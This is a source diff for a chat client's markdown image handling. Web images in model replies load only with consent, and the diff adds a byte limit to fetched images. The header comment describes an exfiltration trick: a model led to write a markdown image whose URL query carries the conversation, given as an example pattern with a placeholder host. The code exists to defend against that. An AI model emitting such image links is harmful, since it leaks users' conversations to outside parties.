@@ -2,13 +2,14 @@
  * Web images in replies load only with the user's consent: a model can be led to write
  * `![](https://host/?q=<the conversation>)`, and loading it would send that text away. Such an
  * image renders as a placeholder link naming the image's host; pressing it (or the setting
- * that loads them automatically) fetches the image through the host and shows it from memory.
+ * that loads them automatically) fetches the image through the host and shows it from memory;
+ * an image over the image limit is not taken.
  */
 import { readAllBytes } from '../../../core/bytes.ts';
 import { mediaTexts } from '../../../core/l10n/texts/media.ts';
 import { Runtime } from '../../../core/runtime.ts';
 import { Stores } from '../../../data/store/stores.ts';
-import { sniffImage } from '../../../engine/image-files.ts';
+import { IMAGE_LIMIT, sniffImage } from '../../../engine/image-files.ts';
 
 /** The attribute of a placeholder that holds the image's address. */
 const attr = 'data-md-img';
@@ -34,10 +35,14 @@ function fetchImage(url: string): Promise<string> {
   if (!job) {
     job = (async () => {
       const res = await Runtime.platform.http.request({ method: 'GET', url });
-      const bytes = await readAllBytes(res.body);
-      const type = sniffImage(bytes);
-      if (res.status < 200 || res.status > 299 || type === null)
+      if (res.status < 200 || res.status > 299) {
+        await res.body.cancel().catch(() => {});
         throw new Error(`Image(${url}): HTTP ${res.status}`);
+      }
+      // An image without end stops at the limit instead of filling the page's memory.
+      const bytes = await readAllBytes(res.body, { limit: IMAGE_LIMIT, what: `Image(${url})` });
+      const type = sniffImage(bytes);
+      if (type === null) throw new Error(`Image(${url}): HTTP ${res.status}`);
       const blob = URL.createObjectURL(new Blob([new Uint8Array(bytes)], { type }));
       shown.set(url, blob);
       return blob;
